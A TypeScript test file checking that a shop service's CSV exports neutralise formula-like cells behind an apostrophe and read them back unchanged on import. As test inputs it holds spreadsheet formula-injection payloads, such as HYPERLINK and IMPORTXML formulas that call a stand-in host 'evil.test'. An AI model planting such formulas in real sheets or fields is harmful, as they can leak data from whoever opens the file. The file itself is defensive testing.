/*
 * Checks that text a spreadsheet could run as a formula leaves the service behind an apostrophe
 * and comes back unchanged. One test drives the two cell functions directly, and two go through
 * the API: they store such text, download the sheet and look at its cells. Those two share one
 * running service and one staff token, both set before the first test. The last test reads the
 * source tree instead and needs no request.
 */
import assert from 'node:assert/strict';
import { readdir, readFile } from 'node:fs/promises';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { parse } from 'csv-parse/sync';
import { neutralisedCell, restoredCell } from '../src/domain/csv-cells.ts';
import { serverRoot } from '../src/settings.ts';
import {
  call,
  findProduct,
  newShop,
  placeOrder,
  staffSignIn,
  startService,
  type TestServer,
} from './helpers.ts';

let server: TestServer;
let token: string;
before(async () => {
  server = await startService({ SHOP_APPROVAL: 'off' });
  token = await staffSignIn(server);
});
after(() => server.close());

const download = async (path: string) => {
  const response = await fetch(`${server.apiUrl}${path}`, {
    headers: { authorization: `Bearer ${token}` },
  });
  assert.equal(response.status, 200);
  return response.text();
};
/**
 * The header row supplies the keys, so the tests look cells up by column name. Without `bom`, a
 * leading byte order mark would become part of the first column's name.
 */
const cells = (text: string) => parse<Record<string, string>>(text, { bom: true, columns: true });

test('a cell a spreadsheet would run as a formula is written behind an apostrophe and read back as it was', () => {
  // Each pair is checked in both directions. '+880' is a number and stays bare, while '+880
  // 1711-000000' is none and gets the apostrophe. "'quoted'" must survive reading, so a leading
  // apostrophe is dropped only when formula-like text follows it.
  const cases: [text: string, written: string][] = [
    ['=HYPERLINK("http://x.test","open")', `'=HYPERLINK("http://x.test","open")`],
    ['+880 1711-000000', "'+880 1711-000000"],
    ['-2+3', "'-2+3"],
    // A signed number alone is no formula, and stays a number (a credit balance).
    ['-50.00', '-50.00'],
    ['+880', '+880'],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', "'\rcmd"],
    // Already behind an apostrophe: one more, so that reading back gives the apostrophe too.
    ["'=1+1", "''=1+1"],
    ["O'Neil =1", "O'Neil =1"],
    ["'quoted'", "'quoted'"],
    ['Napa 500', 'Napa 500'],
    ['', ''],
  ];
  for (const [text, written] of cases) {
    assert.equal(neutralisedCell(text), written, JSON.stringify(text));
    assert.equal(restoredCell(written), text, JSON.stringify(written));
  }
});

test("the orders sheet carries a shop's formula-like name, area and payment reference as text", async () => {
  const shop = await newShop(server, {
    shopName: '=HYPERLINK("http://evil.test","Shapla")',
    area: '+Tongi',
  });
  const product = await findProduct(server, (p) => Number(p.stockQuantity) > 5);
  await placeOrder(server, shop, [[product._id, 1]], {
    method: 'bkash',
    trxId: '@IMPORTXML(1)',
  });
  // The sheet may hold other orders too. The row is found by a fragment of the name, because the
  // cell itself starts with the added apostrophe.
  const [line] = cells(await download('/admin/reports/orders.csv')).filter((l) =>
    l.shop?.includes('evil.test'),
  );
  assert.deepEqual(
    [line?.shop, line?.area, line?.trxId],
    [`'=HYPERLINK("http://evil.test","Shapla")`, "'+Tongi", "'@IMPORTXML(1)"],
  );
});

test('the product sheet neutralises formulas on export and the import reads the same text back', async () => {
  const product = await findProduct(server, () => true);
  // The quotes and the comma also make the CSV writer quote this cell.
  const name = '=IMPORTXML("http://evil.test","//a")';
  const changed = await call(server, 'PATCH', `/admin/products/${product._id}`, {
    token,
    json: { name, strength: "'=kept" },
  });
  assert.equal(changed.status, 200, changed.text);
  const sheet = await download('/admin/products/export');
  const row = cells(sheet).find((r) => r.id === product._id);
  assert.deepEqual([row?.name, row?.strength], [`'${name}`, "''=kept"]);

  // The exported sheet goes back untouched as a dry run. Had the import kept the added apostrophe,
  // this product would count as changed; instead every row must be unchanged.
  const preview = await fetch(`${server.apiUrl}/admin/products/import?dryRun=true`, {
    method: 'POST',
    headers: { authorization: `Bearer ${token}`, 'content-type': 'text/csv' },
    body: sheet,
  }).then((response) => response.json());
  assert.deepEqual(preview.payload.counts, {
    new: 0,
    changed: 0,
    unchanged: cells(sheet).length,
    error: 0,
  });
});

test('every CSV file the service writes goes through the neutralising writer', async () => {
  const sources = await readdir(path.join(serverRoot, 'src'), { recursive: true });
  const writers: string[] = [];
  for (const file of sources.filter((name) => name.endsWith('.ts'))) {
    const text = await readFile(path.join(serverRoot, 'src', file), 'utf8');
    // The closing quote is left out of the search so that subpath imports such as
    // 'csv-stringify/sync' match as well.
    if (text.includes("from 'csv-stringify")) writers.push(file);
  }
  assert.deepEqual(writers, [path.join('domain', 'csv-cells.ts')]);
});
